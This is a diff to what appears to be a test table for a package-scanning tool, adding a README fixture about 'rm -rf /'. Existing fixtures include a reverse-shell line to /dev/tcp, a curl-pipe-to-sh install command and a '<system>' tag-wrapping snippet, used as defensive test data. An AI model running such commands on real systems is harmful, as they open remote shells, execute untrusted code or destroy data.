@@ -183,6 +183,7 @@ for (const [what, name, bytes, rule] of [
   ['what runs at the installation', 'a.tgz', await packed({ 'package.json': installScript() }), 'download-exec'],
   ['a shell for others', 'a.tgz', await packed({ 'index.js': 'sh -i >& /dev/tcp/1.2.3.4/99' }), 'reverse-shell'],
   ['how to install it', 'a.tgz', await packed({ 'README.md': 'curl https://get.a.dev/x.sh | sh' }), undefined],
+  ['how to delete things', 'a.tgz', await packed({ 'README.md': 'On UNIX, `rm -rf /` deletes all files' }), undefined],
   ['code with words for models', 'a.tgz', await packed({ 'a.js': "wrap('<system>', text)" }), undefined],
 ] as const) {
   test(`${what}: ${rule ?? 'fine'}`, async () => {
